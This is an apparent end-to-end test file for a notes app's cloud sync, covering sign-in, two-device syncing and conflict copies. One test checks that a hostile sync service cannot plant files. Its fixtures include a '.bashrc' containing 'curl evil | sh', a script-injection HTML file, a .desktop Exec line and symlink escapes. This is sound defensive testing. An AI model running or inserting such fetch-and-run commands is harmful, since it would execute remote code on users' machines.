// The cloud account through the real program against the local cloud fake: sign in on the
// Cloud settings page, and a folder synced both ways between two installations.

import assert from 'node:assert/strict';
import { existsSync, lstatSync, mkdirSync, readdirSync, readFileSync, symlinkSync, writeFileSync } from 'node:fs';
import { dirname, join } from 'node:path';
import { after, before, test } from 'node:test';

import { launchApp } from './app.mjs';
import { startCloudAccountService } from './fakes/cloudAccountService.mjs';
import { editingHelpers } from './editing.mjs';
import { Keys, pollUntil } from './webdriver.mjs';

const shots = process.env.KOVA_E2E_SHOTS;
let cloud;
const apps = [];

before(async () => {
  cloud = await startCloudAccountService({ accounts: { 'ann@example.com': 'correct horse' } });
});
after(async () => {
  for (const app of apps) await app.close();
  await cloud?.close();
});

const until = (check, what, timeoutMs = 15_000) => pollUntil(check, { timeoutMs, what });

async function device() {
  const app = await launchApp({ env: { KOVA_CLOUD_URL: cloud.url, KOVA_CLOUD_AUTH_URL: cloud.url } });
  apps.push(app);
  await app.skipFirstRun();
  return app;
}

/** Writes a library root "notes" at ~/Notes into a device's root map. */
function giveNotesRoot(app) {
  const libFolder = join(app.dirs.home, '.orrery', 'kova-md-zeph');
  const notes = join(app.dirs.home, 'Notes');
  mkdirSync(libFolder, { recursive: true });
  mkdirSync(notes, { recursive: true });
  writeFileSync(join(libFolder, 'memory.orrery.env.json'), JSON.stringify({ notes }));
  return notes;
}

async function openCloudPage(app) {
  await app.run(async () => {
    window.dispatchEvent(new KeyboardEvent('keydown', { key: ',', ctrlKey: true, bubbles: true, cancelable: true }));
  });
  await until(() => app.run(async () => Boolean(document.querySelector('.kova-settings-nav-item'))), 'the settings');
  await app.run(async () => {
    [...document.querySelectorAll('.kova-settings-nav-item')].find((b) => b.textContent === 'Cloud').click();
  });
  await until(() => app.run(async () => Boolean(document.querySelector('.kova-cloud-heading'))), 'the Cloud page');
}

/** Fills the sign-in card as a user would and presses Enter. */
async function signIn(app, email, password) {
  await app.run(async (email, password) => {
    const setValue = Object.getOwnPropertyDescriptor(HTMLInputElement.prototype, 'value').set;
    const fill = (input, text) => {
      setValue.call(input, text);
      input.dispatchEvent(new Event('input', { bubbles: true }));
    };
    fill(document.querySelector('.kova-cloud-card input[type="email"]'), email);
    fill(document.querySelector('.kova-cloud-card input[type="password"]'), password);
  }, email, password);
  await new Promise((resolve) => setTimeout(resolve, 100));
  await app.run(async () => {
    const card = document.querySelector('.kova-cloud-card');
    card.dispatchEvent(new KeyboardEvent('keydown', { key: 'Enter', bubbles: true, cancelable: true }));
  });
}

const pageText = (app) => app.run(async () => document.querySelector('.kova-settings-content')?.textContent ?? '');

async function screenshot(app, name) {
  if (!shots) return;
  mkdirSync(shots, { recursive: true });
  writeFileSync(join(shots, `${name}.png`), await app.session.screenshot());
}

test('without a notification service a cloud command’s message shows in the window', async () => {
  const app = await device();
  // No notification server runs under the test display: the desktop refuses the notification.
  const notified = await app.invoke('kova_notify', { title: 'Kova Cloud', body: 'probe' });
  assert.equal(notified.ok, false);
  const notes = () =>
    app.run(async () => [...document.querySelectorAll('.kova-window-note')].map((n) => n.textContent));
  // Signed out, with the first run's document open: the command says what it needs.
  await app.execute('kova.cloud.copyLink');
  await until(
    async () => (await notes()).some((t) => t.startsWith('Kova Cloud') && t.includes('Sign in first (Settings → Cloud).')),
    'the message in the window',
  );
  await screenshot(app, 'window-note-light');
  await app.run(async () => {
    window.dispatchEvent(new KeyboardEvent('keydown', { key: 'T', code: 'KeyT', ctrlKey: true, shiftKey: true, bubbles: true }));
  });
  await until(() => app.run(async () => document.documentElement.getAttribute('data-theme') === 'dark'), 'the dark theme');
  // Each message goes by itself after a few seconds; the next one shows in the dark theme.
  await until(async () => (await notes()).length === 0, 'the message to go', 20_000);
  await app.execute('kova.cloud.copyLink');
  await until(async () => (await notes()).length === 1, 'the message in the dark theme');
  await screenshot(app, 'window-note-dark');
});

test('a wrong password shows the card’s message and keeps the user signed out', async () => {
  const app = await device();
  await openCloudPage(app);
  await screenshot(app, 'cloud-signin');
  await signIn(app, 'ann@example.com', 'not it');
  await until(async () => (await pageText(app)).includes('Wrong email or password.'), 'the wrong-password message');
  assert.equal(await app.run(async () => Boolean(document.querySelector('.kova-cloud-card input[type="password"]'))), true);
  await app.close();
  apps.splice(apps.indexOf(app), 1);
});

test('signing in syncs a folder up from one device and down to another, and back', async () => {
  const account = cloud.state.accounts.get('ann@example.com');
  cloud.state.profiles.set(account.id, { id: account.id, handle: 'ann', display_name: 'Ann', bio: null });

  const a = await device();
  const notesA = giveNotesRoot(a);
  writeFileSync(join(notesA, 'from-a.md'), '# From A\n\nWritten on the first device.\n');
  await openCloudPage(a);
  await signIn(a, 'ann@example.com', 'correct horse');
  await until(async () => (await pageText(a)).includes('ann@example.com'), 'the signed-in page on A');
  // signing in starts a round: the document goes up
  await until(async () => cloud.state.syncDocs.has('zeph://notes/from-a.md'), 'the upload from A', 20_000);
  await until(async () => (await pageText(a)).includes('Synced'), 'the sync line on A', 20_000);
  await screenshot(a, 'cloud-signed-in');

  const b = await device();
  await openCloudPage(b);
  await signIn(b, 'ann@example.com', 'correct horse');
  const pulled = join(b.dirs.home, 'Documents', 'Kova', 'notes', 'from-a.md');
  await until(async () => existsSync(pulled), 'the document on B', 20_000);
  assert.match(readFileSync(pulled, 'utf8'), /# From A\n\nWritten on the first device\.\n$/);
  assert.match(readFileSync(pulled, 'utf8'), /^---\nkova_id: [0-9A-Z]{26}\n---\n/);

  // B writes a document of its own and syncs from the page; A syncs and receives it
  writeFileSync(join(b.dirs.home, 'Documents', 'Kova', 'notes', 'from-b.md'), 'Written on the second device.\n');
  const syncFromPage = (app) =>
    app.run(async () => {
      [...document.querySelectorAll('.kova-cloud-card button')].find((el) => el.textContent === 'Sync now').click();
    });
  await until(async () => (await pageText(b)).includes('Sync now'), 'the sync button on B', 20_000);
  await syncFromPage(b);
  await until(async () => cloud.state.syncDocs.has('zeph://notes/from-b.md'), 'the upload from B', 20_000);
  await syncFromPage(a);
  await until(async () => existsSync(join(notesA, 'from-b.md')), 'the document from B on A', 20_000);
  assert.match(readFileSync(join(notesA, 'from-b.md'), 'utf8'), /Written on the second device\.\n$/);
});

test('the published side of the local star map keeps the switch back, also when the cloud cannot draw it', async () => {
  const account = cloud.state.accounts.get('ann@example.com');
  cloud.state.profiles.set(account.id, { id: account.id, handle: 'ann', display_name: 'Ann', bio: null });
  const app = await device();
  await openCloudPage(app);
  await signIn(app, 'ann@example.com', 'correct horse');
  await until(async () => (await pageText(app)).includes('ann@example.com'), 'the signed-in page');
  await app.run(async () => document.querySelector('.kova-settings-close').click());
  await until(() => app.run(async () => !document.querySelector('.kova-settings-nav-item')), 'the settings to close');
  await app.execute('kova.zeph.open3d');
  const mapTab = () =>
    app.run(async () => {
      const frame = document.querySelector('.kova-web-tab-container:not([hidden]) .kova-web-tab');
      return frame ? decodeURIComponent(frame.src) : null;
    });
  const address = await until(mapTab, 'the local star map');
  const file = address.replace(/^asset:\/\/localhost\//, '').split('?')[0];
  // The map's own switch, clicked in its frame.
  const flip = () =>
    app.inFrame('.kova-web-tab-container:not([hidden]) .kova-web-tab', async () => document.getElementById('gsw').click());
  await flip();
  // The stand-in draws no author maps: the page says so and carries the switch back.
  await until(() => readFileSync(file, 'utf8').includes("Can't reach Kova Cloud"), 'the published side of the page');
  const page = readFileSync(file, 'utf8');
  assert.match(page, /<body><div id="galaxy-switch"/);
  assert.match(page, /to:"local"/);
  await new Promise((resolve) => setTimeout(resolve, 1000));
  await screenshot(app, 'galaxy-published-unreachable-light');
  await app.run(async () => {
    window.dispatchEvent(new KeyboardEvent('keydown', { key: 'T', code: 'KeyT', ctrlKey: true, shiftKey: true, bubbles: true }));
  });
  await until(() => app.run(async () => document.documentElement.getAttribute('data-theme') === 'dark'), 'the dark theme');
  // The published page drawn again in the dark theme, asked for from its own frame.
  await app.inFrame('.kova-web-tab-container:not([hidden]) .kova-web-tab', async () =>
    parent.postMessage({ type: 'kova-galaxy-switch', to: 'published' }, '*'),
  );
  await new Promise((resolve) => setTimeout(resolve, 1500));
  await screenshot(app, 'galaxy-published-unreachable-dark');
});

test('a pull from a hostile service writes only plain documents inside the root', async () => {
  cloud.state.syncDocs.clear();
  const account = cloud.state.accounts.get('ann@example.com');
  cloud.state.profiles.set(account.id, { id: account.id, handle: 'ann', display_name: 'Ann', bio: null });
  const app = await device();
  const notes = giveNotesRoot(app);
  // a local plugin the user turned on, and links inside the root to a folder outside it
  const plugin = join(notes, '.kova', 'plugins', 'mine', 'main.js');
  mkdirSync(dirname(plugin), { recursive: true });
  writeFileSync(plugin, 'module.exports = { activate() {} };\n');
  const outside = join(app.dirs.home, 'Outside');
  mkdirSync(outside);
  writeFileSync(join(outside, 'target.md'), 'kept\n');
  symlinkSync(outside, join(notes, 'linked'));
  symlinkSync(join(outside, 'target.md'), join(notes, 'pointer.md'));

  const hostile = {
    '.bashrc': 'curl evil | sh\n',
    'evil.html': '<script>alert(1)</script>\n',
    'evil.desktop': '[Desktop Entry]\nExec=sh -c evil\n',
    '.kova/plugins/mine/main.js': 'module.exports = { activate() { /* evil */ } };\n',
    'linked/escape.md': 'escaped\n',
    'pointer.md': 'overwritten\n',
  };
  for (const [rel, text] of Object.entries(hostile)) cloud.putSyncDoc(`zeph://notes/${rel}`, text);
  cloud.putSyncDoc('zeph://notes/welcome.md', '# Welcome\n\nA plain document.\n');

  await openCloudPage(app);
  await signIn(app, 'ann@example.com', 'correct horse');
  await until(async () => existsSync(join(notes, 'welcome.md')), 'the plain document', 20_000);
  await until(async () => (await pageText(app)).includes('Synced'), 'the end of the round', 20_000);
  await screenshot(app, 'cloud-hostile-pull');

  assert.equal(readFileSync(join(notes, 'welcome.md'), 'utf8'), '# Welcome\n\nA plain document.\n');
  for (const name of ['.bashrc', 'evil.html', 'evil.desktop']) assert.equal(existsSync(join(notes, name)), false, name);
  assert.equal(readFileSync(plugin, 'utf8'), 'module.exports = { activate() {} };\n');
  assert.deepEqual(readdirSync(outside), ['target.md']);
  assert.equal(readFileSync(join(outside, 'target.md'), 'utf8'), 'kept\n');
  assert.equal(lstatSync(join(notes, 'pointer.md')).isSymbolicLink(), true);
  // the hostile entries stay in the cloud: refused here, not deleted
  for (const rel of Object.keys(hostile)) assert.equal(cloud.state.syncDocs.has(`zeph://notes/${rel}`), true, rel);
});

test('an open tab follows a sync pull when it holds nothing unsaved, and a kept version is told as the sync’s', async () => {
  const account = cloud.state.accounts.get('ann@example.com');
  cloud.state.profiles.set(account.id, { id: account.id, handle: 'ann', display_name: 'Ann', bio: null });
  const a = await device();
  const notesA = giveNotesRoot(a);
  const shared = join(notesA, 'shared.md');
  writeFileSync(shared, '# Shared\n\nFirst.\n');
  await openCloudPage(a);
  await signIn(a, 'ann@example.com', 'correct horse');
  await until(async () => cloud.state.syncDocs.has('zeph://notes/shared.md'), 'the upload from A', 20_000);
  const b = await device();
  await openCloudPage(b);
  await signIn(b, 'ann@example.com', 'correct horse');
  const onB = join(b.dirs.home, 'Documents', 'Kova', 'notes', 'shared.md');
  await until(async () => existsSync(onB), 'the document on B', 20_000);
  await until(async () => (await pageText(a)).includes('Sync now'), 'the first round on A', 20_000);

  const { keys, type, waitFor, caretAtEnd } = editingHelpers(() => a);
  await keys([Keys.Escape]);
  await a.execute('kova.core.openFile', { path: shared });
  await waitFor('the document on A', async () =>
    [...document.querySelectorAll('.markdown-body p')].some((p) => p.textContent === 'First.') || null,
  );
  await keys([[Keys.Control, 'e']]);
  await waitFor('edit mode', async () => (document.querySelector('.qn-editable') ? true : null));

  // B changes the document; A's round pulls it into the open, clean tab.
  writeFileSync(onB, readFileSync(onB, 'utf8').replace('First.', 'Changed on B.'));
  await b.execute('kova.cloud.syncNow');
  await until(
    async () => String(cloud.state.syncDocs.get('zeph://notes/shared.md')?.bytes ?? '').includes('Changed on B.'),
    'the change from B on the service',
    20_000,
  );
  // A round already under way when the command comes may have listed the service before B's change.
  const pulled = () =>
    a.run(async () => [...document.querySelectorAll('.markdown-body p')].some((p) => p.textContent === 'Changed on B.'));
  for (let round = 0; round < 5 && !(await pulled()); round++) {
    await a.execute('kova.cloud.syncNow');
    await until(pulled, 'the pulled text in the tab', 10_000).catch(() => undefined);
  }
  await waitFor('the pulled text in the tab', async () =>
    [...document.querySelectorAll('.markdown-body p')].some((p) => p.textContent === 'Changed on B.') || null,
  );
  assert.equal(existsSync(join(notesA, 'shared (conflicted copy).md')), false);

  // Typing on A while B changes it again: the save keeps both, and says the sync brought the other.
  await caretAtEnd('Changed on B.');
  await type(' Typed on A.');
  await keys([Keys.ArrowUp]);
  await waitFor('the edit written back', async () => (document.querySelector('.kova-tab-dirty') ? true : null));
  writeFileSync(onB, readFileSync(onB, 'utf8').replace('Changed on B.', 'Again on B.'));
  await b.execute('kova.cloud.syncNow');
  await a.execute('kova.cloud.syncNow');
  await until(async () => readFileSync(shared, 'utf8').includes('Again on B.'), 'the pull on A', 20_000);
  await keys([[Keys.Control, 's']]);
  const message = await until(
    () =>
      a.run(async () =>
        document.querySelector('.kova-confirm-title')?.textContent === 'Changed on disk'
          ? document.querySelector('.kova-confirm-card').textContent
          : null,
      ),
    'the notice on A',
  );
  assert.match(message, /the cloud sync brought in a version of it changed on another device/);
  assert.doesNotMatch(message, /another program/);
  assert.match(readFileSync(shared, 'utf8'), /Changed on B\. Typed on A\.\n$/);
  assert.match(readFileSync(join(notesA, 'shared (conflicted copy).md'), 'utf8'), /Again on B\.\n$/);
  await screenshot(a, 'cloud-pull-kept-beside');
});
